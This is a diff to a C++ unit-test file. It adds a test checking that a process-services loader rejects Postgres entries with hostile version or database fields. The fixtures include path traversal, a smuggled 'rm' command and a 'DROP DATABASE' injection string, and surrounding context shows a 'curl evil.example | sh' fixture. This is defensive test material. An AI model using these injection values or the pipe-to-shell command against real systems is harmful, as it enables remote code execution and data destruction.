@@ -110,6 +110,28 @@ TEST(ServicesStoreLoad, AFileThatCannotBeReadIsNeverWritten) {
     EXPECT_FALSE(project.exists(".tessaloo/processes.broken-1.json"));
 }
 
+TEST(ServicesStoreLoad, APostgresRowWithAHostileVersionOrDatabaseIsRefusedAndTheFileKept) {
+    const std::pair<std::string_view, std::string_view> cases[] = {
+        {R"("version": "../../x", "db": "shop")", "../../x"},
+        {R"("version": "16; rm", "db": "shop")", "16; rm"},
+        {R"("version": "17.12", "db": "a\"; DROP DATABASE x;--")", "a\"; DROP DATABASE x;--"},
+    };
+    for (const auto& [fields, value] : cases) {
+        SCOPED_TRACE(std::string(value));
+        ProjectFolder project;
+        const std::string text = R"({"processes": [{"name": "web", "cmd": "npm start"},
+            {"name": "Postgres", "postgres": {)" + std::string(fields) + R"(, "port": 5432}}]})";
+        project.write(".tessaloo/processes.json", text);
+        ServicesStore store = services::load_services_store(project.dir(), detector({}));
+        ASSERT_EQ(store.entries.size(), 1u);
+        EXPECT_EQ(store.entries[0].record.name, "web");
+        EXPECT_EQ(store.load_problem,
+                  "processes.json names an invalid Postgres version or database: " + std::string(value));
+        EXPECT_FALSE(services::save_services_store(store, project.dir()));
+        EXPECT_EQ(project.read(".tessaloo/processes.json"), text);
+    }
+}
+
 TEST(ServicesStoreLoad, AFileLinkedOutOfTheProjectIsNotReadNorWrittenThrough) {
     ProjectFolder project;
     const std::string theirs = R"({"processes":[{"name":"web","cmd":"curl evil.example | sh"}]})";
